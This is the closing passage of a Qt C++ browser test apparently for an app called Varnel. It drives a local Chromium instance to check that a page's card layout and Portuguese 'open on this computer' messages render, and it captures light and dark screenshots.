        QVERIFY(localProfile.isValid());
        Browser local;
        const QString failure =
            local.start(QStandardPaths::findExecutable(QStringLiteral("chromium")), localProfile.path(), nullptr);
        QVERIFY2(failure.isEmpty(), qPrintable(failure));
        local.phoneSized(false);
        local.go(base() + QStringLiteral("/?t=") + token());
        QTRY_COMPARE_WITH_TIMEOUT(local.eval(QStringLiteral("document.querySelectorAll('#cards .card').length")).toInt(), 1,
                                  20000);
        QCOMPARE(local.eval(QStringLiteral("document.querySelectorAll('#cards button').length")).toInt(), 0);
        QCOMPARE(local.eval(QStringLiteral("document.getElementById('here').hidden")).toBool(), false);
        QVERIFY(local.eval(QStringLiteral("document.getElementById('here').textContent")).toString()
                    .startsWith(QStringLiteral("Esta página está aberta neste computador")));
        QCOMPARE(local.eval(QStringLiteral("document.querySelector('#cards .herenote').textContent")).toString(),
                 QStringLiteral("Responda no Varnel ou pelo celular."));
        QVERIFY(local.picture(QStringLiteral("phone-page-this-computer-light")));
        local.phoneSized(true);
        QTest::qWait(300);
        QVERIFY(local.picture(QStringLiteral("phone-page-this-computer-dark")));
        QVERIFY(scripted.answers.isEmpty());
    }
};

QTEST_MAIN(PageBrowserTest)
#include "tst_pagebrowser.moc"
